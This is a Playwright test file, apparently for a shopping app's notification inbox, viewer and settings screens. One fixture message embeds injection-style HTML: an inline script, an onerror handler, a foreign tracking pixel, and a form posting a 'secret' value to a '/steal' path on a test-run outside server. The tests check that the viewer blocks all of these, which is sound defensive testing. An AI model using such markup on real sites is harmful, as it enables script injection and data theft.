/*
 * Runs the notification inbox, viewer and settings inside a harness page and checks what they
 * show, store and request. `open` fetches a flyer feed, builds sample messages from it and hands
 * both to the harness, whose `window.notificationScreens` later reports events and stored state. A
 * second local server plays a foreign site and logs its requests in a shared array, so tests can
 * prove that something was not loaded. Tests that rely on that log call `watchOutside` before
 * `open`, which empties it and then sees the page load too.
 */
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import type { HarnessOptions } from './harness/notification_screens_harness';
import { expect, test } from './support/fixtures';
import { useHarnessServer } from './support/harness_server';
import { looks, snap } from './support/screenshots';

const harnessUrl = useHarnessServer({ withViews: true });

/**
 * The path is relative to the working directory, so the tests must be started from the project
 * root. The map lets the screenshot tests find elements by their translated text.
 */
const texts = (language: 'en' | 'ar') =>
  JSON.parse(readFileSync(`assets/translations/${language}.json`, 'utf8')) as Record<string, string>;

/** Another site: a server of this test that counts what reaches it. */
let outside = '';
/**
 * Filled by the server below and emptied in place by `watchOutside`; replacing the array would
 * detach the references that tests hold.
 */
const outsideRequests: string[] = [];
/**
 * Requests are logged as method and path, such as `GET /more`. A `.png` path is answered with a
 * valid 20 by 20 SVG, so a picture that did get through would have a width above zero, and a
 * blocked one can be told apart.
 */
const outsideServer = createServer((request, response) => {
  outsideRequests.push(`${request.method} ${request.url}`);
  const picture = request.url?.endsWith('.png');
  response.writeHead(200, { 'content-type': picture ? 'image/svg+xml' : 'text/html' });
  response.end(
    picture
      ? '<svg xmlns="http://www.w3.org/2000/svg" width="20" height="20"><rect width="20" height="20"/></svg>'
      : 'outside',
  );
});
// Port 0 lets the system pick a free port, which is known only once the server listens. `outside`
// is therefore set afterwards, and `sampleRecords` must not run before this hook.
test.beforeAll(async () => {
  await new Promise<void>((resolve) => outsideServer.listen(0, '127.0.0.1', resolve));
  // Another host than the image host's 127.0.0.1.
  outside = `http://localhost:${(outsideServer.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((resolve) => outsideServer.close(() => resolve())));

/**
 * The order of the flyers matters: the first goes to message 16 and the second to message 15.
 */
interface Feed {
  flyer: { id_flyer: number; id_outlet: number }[];
}

/** One stored message of each kind, newest first by id; the first two name a flyer of the feed. */
function sampleRecords(feed: Feed, language: 'en' | 'ar', imageHost: string, sitePage: string) {
  const ar = language === 'ar';
  // With fewer than two flyers in the feed, `base` would fall back to 0 for the missing ids and
  // the "Go to flyer" test would have nothing to compare.
  const [first, second] = feed.flyer;
  // Holds the fields common to all messages. Without a flyer both ids become 0, as for message 12.
  // Types 3 and 4 add `m_text` on top: a page address for type 3, markup for type 4.
  const base = (
    id: number,
    mType: number,
    title: string,
    text: string,
    flyer?: { id_flyer: number; id_outlet: number },
  ) => ({
    idgcm_record: id,
    m_type: mType,
    m_title: ar ? 'عروض كستو' : 'Kesto offers',
    n_title: title,
    n_text: text,
    n_date: '2026-12-27 09:30',
    url: `uploads/push/message_${id}.png`,
    idcompany: flyer?.id_outlet ?? 0,
    idoffer_company: flyer?.id_flyer ?? 0,
  });
  // Message 13 combines a picture from the image host, which should load, with a script, an error
  // handler, an outside picture and a form, each of which would leave a trace in the posted
  // messages or the outside log if it worked. Messages 14 and 11 share a type and differ in the
  // host of their page.
  return [
    base(
      16,
      1,
      ar ? 'عروض نهاية الأسبوع' : 'Weekend deals',
      ar ? 'خصم حتى ٥٠٪ على الفواكه' : 'Up to 50% off fruit',
      first,
    ),
    base(
      15,
      2,
      ar ? 'كتالوج جديد' : 'New flyer is out',
      ar ? 'اكتشف الأسعار الجديدة' : 'See the new prices',
      second,
    ),
    {
      ...base(
        14,
        3,
        ar ? 'صفحة العروض' : 'Offers page',
        ar ? 'كل العروض في صفحة واحدة' : 'All offers on one page',
      ),
      m_text: sitePage,
    },
    {
      ...base(
        13,
        4,
        ar ? 'رسالة خاصة' : 'A special message',
        ar ? 'عرض لفترة محدودة' : 'For a short time only',
      ),
      m_text:
        '<h2 style="color:#B02FF7">' +
        (ar ? 'تخفيضات الشتاء' : 'Winter sale') +
        '</h2>' +
        `<img id="host" alt="offer" src="${imageHost}/uploads/push/html_offer.png" style="width:100%">` +
        `<img id="outside" alt="pixel" src="${outside}/pixel.png">` +
        '<script>parent.postMessage("script ran", "*")</script>' +
        `<img alt="x" src="broken.png" onerror="parent.postMessage('handler ran', '*')">` +
        `<form action="${outside}/steal" method="post"><input name="q" value="secret"><button id="send">Send</button></form>` +
        `<a id="more" href="${outside}/more">${ar ? 'المزيد' : 'More'}</a>`,
    },
    base(
      12,
      5,
      ar ? 'تنبيه من كستو' : 'A note from Kesto',
      ar ? 'رسالة بلا كتالوج' : 'A message naming no flyer',
    ),
    {
      ...base(
        11,
        3,
        ar ? 'صفحة خارجية' : 'Outside page',
        ar ? 'عنوان من موقع آخر' : 'An address of another site',
      ),
      m_text: `${outside}/offers`,
    },
  ];
}

/**
 * The feed is requested in English whatever language is displayed. `options` is spread last, so a
 * test can replace any default, for instance `records: []` for the empty inbox. The feed is
 * returned so that tests can compare flyer ids with it.
 */
async function open(page: Page, serverUrl: string, options: Partial<HarnessOptions> = {}) {
  const feed = (await (
    await page.request.post(`${serverUrl}/flyers`, { data: { country: 'AEDU', language: 'en' } })
  ).json()) as Feed;
  await page.goto(harnessUrl('notification_screens.html'));
  // The optional chaining covers the time before the harness script has created its object;
  // `render` may be called once `ready` is set.
  await page.waitForFunction(() => window.notificationScreens?.ready);
  // The harness's own origin serves as the site address and as the host of message 14's page,
  // which makes that page internal, while message 11 points to the `outside` host.
  const harnessOrigin = new URL(page.url()).origin;
  const language = options.language ?? 'en';
  await page.evaluate((values) => window.notificationScreens.render(values), {
    language,
    dark: false,
    imageHost: serverUrl,
    siteBaseUrl: `${harnessOrigin}/`,
    records: sampleRecords(feed, language, serverUrl, `${harnessOrigin}/e2e/harness/notice_site_page.html`),
    viewedIds: [],
    feed,
    route: 'NotificationList',
    ...options,
  } satisfies HarnessOptions);
  return { feed };
}

/** The requests that reach the outside host from here on, from any frame or tab. */
function watchOutside(): string[] {
  // Setting the length to 0 clears the log in place, and the caller gets the live array: requests
  // arriving later show up in it without another call.
  outsideRequests.length = 0;
  return outsideRequests;
}

const route = (page: Page, name: string) => page.locator(`[data-route="${name}"]`);
const rows = (page: Page) => page.getByTestId('notification-item');
const row = (page: Page, id: number) => page.locator(`[data-testid="notification-item"][data-id="${id}"]`);
const events = (page: Page) => page.evaluate(() => window.notificationScreens.events);
const stored = (page: Page) => page.evaluate(() => window.notificationScreens.stored());
/**
 * `complete` is true for failed pictures too, and `every` is true when there are none, so this
 * settles a page before a screenshot but does not prove that a picture loaded.
 */
const picturesLoaded = (page: Page) =>
  page.waitForFunction(() => [...document.querySelectorAll('img')].every((img) => img.complete));

test.describe('notification screens, looked at', () => {
  // One test per pair of language and theme; `look` goes into the title and the screenshot names,
  // so the variants do not overwrite one another.
  for (const [language, dark] of looks) {
    const look = `${language}_${dark ? 'dark' : 'light'}`;
    test(`inbox, viewer of each kind and settings, ${look}`, async ({ page, server }) => {
      const t = texts(language);
      await open(page, server.url, { language, dark, records: [] });
      await expect(page.getByText(t.No_Notification)).toBeVisible();
      await picturesLoaded(page);
      await snap(page, `notification_inbox_empty_${look}`);

      // Messages 14 and 12 start as read, so the screenshot shows read and unread rows side by
      // side.
      await open(page, server.url, { language, dark, viewedIds: [14, 12] });
      await expect(rows(page)).toHaveCount(6);
      await picturesLoaded(page);
      await snap(page, `notification_inbox_${look}`);

      for (const id of [16, 15, 14, 13, 12, 11]) {
        // A row also contains a Delete button, so the first button is the one that opens the
        // message.
        await row(page, id).getByRole('button').first().click();
        const viewer = route(page, 'NoticeWindow');
        await expect(viewer.getByTestId('notice-body')).toBeVisible();
        await picturesLoaded(page);
        await snap(page, `notification_viewer_${id}_${look}`, { settleMs: 400 });
        await page.goBack();
        await expect(route(page, 'NotificationList')).toBeVisible();
      }

      await route(page, 'NotificationList').getByRole('button', { name: t.R_notification_settings }).click();
      const settings = route(page, 'NotificationSettingsScreen');
      await expect(settings.getByTestId('notification-outlet').first()).toBeVisible();
      await picturesLoaded(page);
      await snap(page, `notification_settings_${look}`, { settleMs: 600 });
    });
  }
});

test.describe('notification inbox', () => {
  test('unread dots, opening clears one, a swipe deletes with "item deleted", the icon without', async ({
    page,
    server,
  }) => {
    await open(page, server.url, { viewedIds: [15] });
    await expect(rows(page)).toHaveCount(6);
    // Reads the ids in document order, which checks the newest-first sorting as well as the set.
    expect(
      await rows(page).evaluateAll((items) => items.map((i) => Number(i.getAttribute('data-id')))),
    ).toEqual([16, 15, 14, 13, 12, 11]);
    await expect(row(page, 16).getByTestId('unread-dot')).toBeVisible();
    await expect(row(page, 15).getByTestId('unread-dot')).toHaveCount(0);

    await row(page, 16).getByRole('button').first().click();
    await expect(route(page, 'NoticeWindow').getByText('Up to 50% off fruit')).toBeVisible();
    await page.goBack();
    await expect(row(page, 16).getByTestId('unread-dot')).toHaveCount(0);
    // The id just opened is added behind the one passed in: [15] becomes [15, 16].
    expect((await stored(page)).viewed).toEqual([15, 16]);

    // The drag starts 60 pixels inside the row at half its height and moves right in ten steps of
    // 25, 250 pixels in total. Several small moves give the row a series of pointer events, as a
    // real swipe does.
    const box = (await row(page, 14).boundingBox())!;
    await page.mouse.move(box.x + 60, box.y + box.height / 2);
    await page.mouse.down();
    for (let step = 1; step <= 10; step++)
      await page.mouse.move(box.x + 60 + step * 25, box.y + box.height / 2);
    // Checked while the button is still down, because the row is removed after the release.
    await expect(page.getByText('Delete', { exact: true })).toBeVisible();
    await page.mouse.up();
    await expect(page.getByText('item deleted')).toBeVisible();
    await expect(row(page, 14)).toHaveCount(0);
    expect((await stored(page)).ids).toEqual([16, 15, 13, 12, 11]);
    // The swipe opened nothing.
    await expect(route(page, 'NoticeWindow')).toBeHidden();

    // The second way to delete, through the row's button; the stored list must shrink just as it
    // did after the swipe.
    await row(page, 13).getByRole('button', { name: 'Delete' }).click();
    await expect(row(page, 13)).toHaveCount(0);
    expect((await stored(page)).ids).toEqual([16, 15, 12, 11]);
  });
});

test.describe('notification viewer', () => {
  test('an HTML message runs no script, sends no form and loads no outside picture; links open a new tab', async ({
    page,
    server,
  }) => {
    const sent = watchOutside();
    // Registered before `open` navigates, since an init script applies to later page loads. The
    // message's script and error handler would post to the parent window, so the list in the main
    // page would catch them.
    await page.addInitScript(() => {
      (window as unknown as { framedMessages: unknown[] }).framedMessages = [];
      window.addEventListener('message', (event) =>
        (window as unknown as { framedMessages: unknown[] }).framedMessages.push(event.data),
      );
    });
    await open(page, server.url, { route: 'NoticeWindow', selectedId: 13 });
    const frame = page.frameLocator('[data-testid="notice-html"]');
    await expect(frame.getByRole('heading', { name: 'Winter sale' })).toBeVisible();
    // The picture arrives after the markup, hence the polling. Its success shows that the frame
    // can load pictures at all, which gives the zero width of the outside one its meaning.
    await expect
      .poll(() => frame.locator('#host').evaluate((img: HTMLImageElement) => img.naturalWidth))
      .toBeGreaterThan(0);
    expect(await frame.locator('#outside').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(0);

    await frame.locator('#send').click();
    // The wait starts before the click, or a tab that opens quickly could be missed.
    const popup = page.waitForEvent('popup');
    await frame.locator('#more').click();
    expect((await popup).url()).toBe(`${outside}/more`);
    // Leaves a late request or message time to arrive before their absence is checked.
    await page.waitForTimeout(300);

    expect(
      await page.evaluate(() => (window as unknown as { framedMessages: unknown[] }).framedMessages),
    ).toEqual([]);
    // Only the link's own tab reached the outside host: no picture, no form post.
    expect(sent.filter((request) => !request.endsWith('/favicon.ico'))).toEqual(['GET /more']);
    // The heading is still there, so neither the form nor the link moved the frame to another
    // page.
    await expect(frame.getByRole('heading', { name: 'Winter sale' })).toBeVisible();
  });

  test('a web page of another host is not loaded: its title links to it in a new tab', async ({
    page,
    server,
  }) => {
    const sent = watchOutside();
    await open(page, server.url, { route: 'NoticeWindow', selectedId: 11 });
    const viewer = route(page, 'NoticeWindow');
    const link = viewer.getByRole('link', { name: 'Outside page' });
    await expect(link).toHaveAttribute('href', `${outside}/offers`);
    await expect(link).toHaveAttribute('target', '_blank');
    await expect(viewer.locator('iframe')).toHaveCount(0);
    await page.waitForTimeout(300);
    expect(sent).toEqual([]);

    // The counterpart to message 11: the same type with a page on the site's own address is shown
    // in a frame.
    await open(page, server.url, { route: 'NoticeWindow', selectedId: 14 });
    await expect(
      page
        .frameLocator('[data-route="NoticeWindow"] iframe')
        .getByRole('heading', { name: 'Weekend offers' }),
    ).toBeVisible();
  });

  test('zooming the picture fades the texts out, back at its scale they return; the flyer button', async ({
    page,
    server,
  }) => {
    const { feed } = await open(page, server.url, { route: 'NoticeWindow', selectedId: 15 });
    const viewer = route(page, 'NoticeWindow');
    const texts = viewer.getByTestId('notice-texts');
    await expect(texts).toHaveCSS('opacity', '1');
    const picture = (await viewer.getByTestId('notice-picture').boundingBox())!;
    await page.mouse.dblclick(picture.x + picture.width / 2, picture.y + picture.height / 2);
    await expect(texts).toHaveCSS('opacity', '0');
    // Keeps the two double-clicks apart, as both land on the same point: the first zooms in, the
    // second returns to the original scale.
    await page.waitForTimeout(400);
    await page.mouse.dblclick(picture.x + picture.width / 2, picture.y + picture.height / 2);
    await expect(texts).toHaveCSS('opacity', '1');

    await viewer.getByRole('button', { name: 'Go to flyer' }).click();
    // Message 15 was built from the feed's second flyer, so index 1 gives the expected pair of
    // flyer id and outlet id, reported exactly once.
    await expect
      .poll(async () => (await events(page)).flyers)
      .toEqual([[feed.flyer[1].id_flyer, feed.flyer[1].id_outlet]]);
    await expect(page.getByTestId('placeholder')).toHaveText('company_details');

    // Message 12 has 0 for both ids, so the viewer offers no button to a flyer.
    await open(page, server.url, { route: 'NoticeWindow', selectedId: 12 });
    await expect(route(page, 'NoticeWindow').getByTestId('notice-texts')).toContainText('A note from Kesto');
    await expect(page.getByRole('button', { name: 'Go to flyer' })).toHaveCount(0);
  });
});

test.describe('notification settings', () => {
  test('a fresh install has every outlet on; unticking one turns enable-all off; disable-all turns all off', async ({
    page,
    server,
  }) => {
    await open(page, server.url, { route: 'NotificationSettingsScreen' });
    const settings = route(page, 'NotificationSettingsScreen');
    const boxes = settings.getByRole('checkbox');
    const enableAll = settings.getByRole('switch', { name: 'Enable all' });
    const disableAll = settings.getByRole('switch', { name: 'Disable all' });
    // Waits for the list to appear before `count()`, which does not wait: a count of 0 would let
    // the loop pass without checking a box.
    await expect(boxes.first()).toBeChecked();
    const count = await boxes.count();
    for (let i = 0; i < count; i++) await expect(boxes.nth(i)).toBeChecked();
    await expect(enableAll).toBeChecked();
    await expect(disableAll).not.toBeChecked();

    const first = settings.getByTestId('notification-outlet').first();
    const firstId = Number(await first.getAttribute('data-id'));
    await first.getByRole('checkbox').uncheck();
    await expect(first.getByRole('checkbox')).not.toBeChecked();
    await expect(enableAll).not.toBeChecked();
    // What is stored are the outlets turned off, so unticking one adds its id, and the others need
    // no entry to stay on.
    expect((await stored(page)).disabled).toEqual([firstId]);

    await settings.getByRole('button', { name: 'Filter' }).click();
    await page.getByRole('menuitem', { name: 'Disabled' }).click();
    // One outlet has been turned off so far, so the filtered list must hold exactly one row.
    await expect(settings.getByTestId('notification-outlet')).toHaveCount(1);

    await disableAll.check();
    await expect(disableAll).toBeChecked();
    // Confirms that there are rows before the loop, which would otherwise pass on an empty list.
    // The loop reads the count again on each turn, so rows added meanwhile are checked too.
    await expect(settings.getByTestId('notification-outlet').first()).toBeVisible();
    for (let i = 0; i < (await boxes.count()); i++) await expect(boxes.nth(i)).not.toBeChecked();
    await expect(enableAll).not.toBeChecked();
  });
});
